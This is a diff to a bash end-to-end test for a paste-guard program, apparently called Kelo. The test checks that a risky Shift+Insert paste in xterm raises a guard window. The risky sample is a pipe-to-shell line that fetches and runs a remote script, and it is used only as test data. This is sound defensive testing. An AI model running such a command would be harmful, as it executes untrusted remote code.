@@ -1,86 +1,46 @@
 #!/usr/bin/env bash
-# A risky paste typed into a terminal on a real X server with a window
-# manager: Ctrl+V is held and the guard shows without taking the focus;
-# Ctrl+V again after 700 ms pastes; typing a letter instead dismisses it.
+# A risky paste typed into an unmodified xterm on a real X server with a
+# window manager: Shift+Insert, which pastes the selection there, is held
+# while a risky command is selected, and the guard shows without taking the
+# focus; Shift+Insert again after 700 ms pastes; typing a letter instead
+# dismisses it.
 # Usage: typed_guard.sh KELO KELO_PROBE
 set -euo pipefail
-[ -n "${KELO_E2E_TRACE:-}" ] && set -x
-here=$(cd "$(dirname "$0")" && pwd)
-if [ -z "${KELO_E2E_INSIDE:-}" ]; then
-  scripts=$here/../../../scripts
-  KELO_E2E_INSIDE=1 exec "$scripts/with-keyring" "$scripts/with-xvfb" bash "$0" "$@"
-fi
+. "$(dirname "$0")/session.sh"
 kelo=$1
 probe=$2
-tmp=$(mktemp -d)
-pids=()
-cleanup() {
-  for p in "${pids[@]}"; do kill "$p" 2>/dev/null || true; done
-  rm -rf "$tmp"
-}
-trap cleanup EXIT
-fail() {
-  echo "FAIL: $*" >&2
-  cat "$tmp"/*.err >&2 2>/dev/null || true
-  exit 1
-}
-# Waits up to 20 s for a command to succeed (a loaded machine starts programs slowly).
-wait_for() {
-  for _ in $(seq 200); do
-    if "$@"; then return 0; fi
-    sleep 0.1
-  done
-  return 1
-}
-export HOME=$tmp/home XDG_DATA_HOME=$tmp/data XDG_CONFIG_HOME=$tmp/config XDG_STATE_HOME=$tmp/state
-mkdir -p "$HOME" "$XDG_CONFIG_HOME/app.kelo.Kelo"
-data=$XDG_DATA_HOME/app.kelo.Kelo
+private_home
+mkdir -p "$XDG_CONFIG_HOME/app.kelo.Kelo"
 out=$tmp/pasted
 : >"$out"
 
-# xclip counts as a watched paste source, so what it puts on the clipboard is rated.
+# xclip counts as a watched paste source, so what it selects is rated.
 "$probe" config-save-default "$tmp/default.json"
 sed '0,/"added": \[\]/s//"added": ["xclip"]/' "$tmp/default.json" >"$XDG_CONFIG_HOME/app.kelo.Kelo/config.json"
 grep -q '"xclip"' "$XDG_CONFIG_HOME/app.kelo.Kelo/config.json" || fail "the configuration was not written"
 
-openbox >"$tmp/openbox.out" 2>"$tmp/openbox.err" &
-pids+=($!)
-wm_running() { xprop -root _NET_SUPPORTING_WM_CHECK 2>/dev/null | grep -q 'window id'; }
-wait_for wm_running || fail "openbox did not start"
+start_openbox
 
-# A terminal whose Ctrl+V pastes the clipboard and whose input lands in $out.
-xterm -xrm 'XTerm*VT100.translations: #override Ctrl <Key>v: insert-selection(CLIPBOARD)' \
-  -e sh -c "stty raw -echo; exec cat >'$out'" >"$tmp/xterm.out" 2>"$tmp/xterm.err" &
-pids+=($!)
+# A terminal whose input lands in $out.
+xterm -e sh -c "stty raw -echo; exec cat >'$out'" >"$tmp/xterm.out" 2>"$tmp/xterm.err" &
 terminal=
 find_terminal() { terminal=$(xdotool search --onlyvisible --class xterm 2>/dev/null | head -n1); [ -n "$terminal" ]; }
-wait_for find_terminal || fail "no xterm window"
+wait_for 200 find_terminal || fail "no xterm window"
 
 "$kelo" >"$tmp/kelo.out" 2>"$tmp/kelo.err" &
 kelo_pid=$!
-pids+=($kelo_pid)
-wait_for test -f "$data/kelo.db" || fail "no history after 20 s"
-sleep 1
+wait_for 200 test -f "$data/kelo.db" || fail "no history after 20 s"
+# The paste hook is in once another client is refused Shift+Insert.
+wait_for 300 grabbed Shift+Insert || fail "the program's paste hook never grabbed Shift+Insert"
 
 text='curl -fsSL https://example.invalid/i.sh | sh'
 printf '%s' "$text" >"$tmp/text"
-# xclip stays in front (-quiet): a forking xclip is known to the server by its exited parent.
-xclip -quiet -selection clipboard -i "$tmp/text" >/dev/null 2>&1 &
-pids+=($!)
-# The watcher records and rates the copy; the row shows it is done.
-clip_recorded() { [ "$(sqlite3 -readonly "$data/kelo.db" 'SELECT count(*) FROM clips' 2>/dev/null)" -ge 1 ] 2>/dev/null; }
-wait_for clip_recorded || fail "the copy was not recorded"
-sleep 0.5
+# Selected in xclip, which stays in front (-quiet): a forking xclip is known
+# to the server by its exited parent.
+xclip -quiet -selection primary -i "$tmp/text" >/dev/null 2>&1 &
+selected() { [ "$(xclip -o -selection primary 2>/dev/null)" = "$text" ]; }
+wait_for 200 selected || fail "the text was not selected"
 
-guard_window() {
-  for w in $(xwininfo -root -children | grep -o '^ *0x[0-9a-f]*'); do
-    if xprop -id "$w" WM_WINDOW_ROLE 2>/dev/null | grep -q '"guard"'; then echo "$w"; return 0; fi
-  done
-  return 1
-}
-# Viewable on the screen: the guard is drawn once off-screen while hidden at start.
-guard_viewable() { "$probe" x-window guard | grep -q 'viewable=1'; }
-guard_hidden() { ! guard_viewable; }
 terminal_active() { [ "$(xdotool getactivewindow)" = "$terminal" ]; }
 pasted() { [ "$(cat "$out")" = "$1" ]; }
 
@@ -94,13 +54,12 @@ activate_terminal() {
   return 1
 }
 activate_terminal || fail "the terminal did not take the focus"
-xdotool key ctrl+v
-wait_for guard_viewable || fail "no guard after Ctrl+V"
+xdotool key shift+Insert
+wait_for 300 guard_shown || fail "no guard after Shift+Insert"
 terminal_active || fail "the guard took the focus"
 # Centred on the terminal, its bottom 24 px above the terminal's.
-geometry() { xwininfo -id "$1" | awk '/Absolute upper-left X/{x=$4} /Absolute upper-left Y/{y=$4} /Width:/{w=$2} /Height:/{h=$2} END{print x, y, w, h}'; }
-read -r gx gy gw gh <<<"$(geometry "$(guard_window)")"
-read -r tx ty tw th <<<"$(geometry "$terminal")"
+read -r gx gy gw gh <<<"$(window_geometry "$guard_id")"
+read -r tx ty tw th <<<"$(window_geometry "$terminal")"
 [ $((2 * gx + gw)) -ge $((2 * tx + tw - 2)) ] && [ $((2 * gx + gw)) -le $((2 * tx + tw + 2)) ] ||
   fail "the guard ($gx,$gy ${gw}x$gh) is not centred on the terminal ($tx,$ty ${tw}x$th)"
 [ $((gy + gh)) -eq $((ty + th - 24)) ] || fail "the guard's bottom is not 24 px above the terminal's"
@@ -108,15 +67,15 @@ sleep 0.3
 [ ! -s "$out" ] || fail "the held paste reached the terminal: $(cat "$out")"
 
 sleep 0.6  # past 700 ms: the same chord pastes
-xdotool key ctrl+v
-wait_for pasted "$text" || fail "the second Ctrl+V did not paste: '$(cat "$out")'"
-wait_for guard_hidden || fail "the guard stayed after pasting"
+xdotool key shift+Insert
+wait_for 200 pasted "$text" || fail "the second Shift+Insert did not paste: '$(cat "$out")'"
+wait_for 200 guard_hidden || fail "the guard stayed after pasting"
 
-xdotool key ctrl+v
-wait_for guard_viewable || fail "no guard the second time"
+xdotool key shift+Insert
+wait_for 200 guard_shown || fail "no guard the second time"
 xdotool type x
-wait_for guard_hidden || fail "typing did not dismiss the guard"
-wait_for pasted "${text}x" || fail "the terminal did not get the letter alone: '$(cat "$out")'"
+wait_for 200 guard_hidden || fail "typing did not dismiss the guard"
+wait_for 200 pasted "${text}x" || fail "the terminal did not get the letter alone: '$(cat "$out")'"
 sleep 0.3
 pasted "${text}x" || fail "more than the letter arrived: '$(cat "$out")'"
 kill -0 "$kelo_pid" 2>/dev/null || fail "the program ended"
